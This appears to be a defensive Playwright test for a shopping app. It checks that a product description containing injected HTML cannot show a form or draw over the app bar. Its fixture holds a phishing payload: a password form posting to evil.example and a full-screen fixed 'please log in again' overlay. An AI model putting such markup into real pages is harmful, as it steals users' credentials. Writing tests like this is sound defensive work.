// A hostile goods description stays inside its own box: a form cannot take the app away, and a
// block positioned "fixed" over the whole screen cannot cover the app bar or pose as a prompt.
import { describe, it, expect, beforeEach } from 'vitest'
import { navIdle, openPhone, resetServer, stackSize } from './support.ts'
import { topScreen } from './login.ts'
import { appReady, open } from './goodsSupport.ts'

const HOSTILE = `<p>正文</p>
<form action="https://evil.example/login" method="get"><input name="pw" placeholder="请输入密码"><button>登录</button></form>
<div style="position:fixed;inset:0;z-index:2147483647;background:rgb(255,0,0)">请重新登录</div>`

describe('a hostile description', () => {
  beforeEach(resetServer)

  it('has no form to submit and draws nothing outside its box; the back arrow still works', async () => {
    const { page, context } = await openPhone()
    await page.route((url) => url.pathname === '/mall/ApiGoods/goodsDetail', async (route) => {
      const res = await route.fetch()
      const reply = await res.json()
      reply.data.content = HOSTILE
      await route.fulfill({ response: res, body: JSON.stringify(reply) })
    })
    await appReady(page)
    const before = await stackSize(page)
    await open(page, '/goodsDetail', { goods_id: '502' })
    const intro = topScreen(page).getByTestId('goods-intro')
    await intro.getByText('正文').waitFor({ state: 'attached' })
    expect(await intro.locator('form, input, button').count()).toBe(0)

    // Whatever is drawn at the app bar and the screen's middle belongs to the screen, not to the block.
    const hits = await page.evaluate(() => [[20, 22], [187, 22], [187, 400], [187, 780]].map(([x, y]) => {
      const el = document.elementFromPoint(x, y)
      return !!el?.closest('.goods-intro__html')
    }))
    expect(hits.slice(0, 2)).toEqual([false, false])
    // Scrolled into view, the block shows only within the description's own area.
    await intro.scrollIntoViewIfNeeded()
    const [box, cover] = await Promise.all([
      topScreen(page).locator('.goods-intro__html').boundingBox(),
      page.evaluate(() => {
        const el = [...document.querySelectorAll(".goods-intro__html div")].find((d) => d.textContent === "请重新登录")!
        const area = el.closest('.goods-intro__html')!.getBoundingClientRect()
        // Points of the block outside the area must not be the block's.
        return [[5, 5], [370, 60], [187, 805]].map(([x, y]) => ({ x, y, inside: y >= area.top && y <= area.bottom, hit: document.elementFromPoint(x, y) === el }))
      }),
    ])
    expect(box).not.toBeNull()
    for (const p of cover) if (!p.inside) expect(p.hit, `${p.x},${p.y}`).toBe(false)

    await topScreen(page).locator('.app-bar__back, [aria-label="返回"]').first().tap()
    await navIdle(page)
    expect(await stackSize(page)).toBe(before)
    await context.close()
  })
})
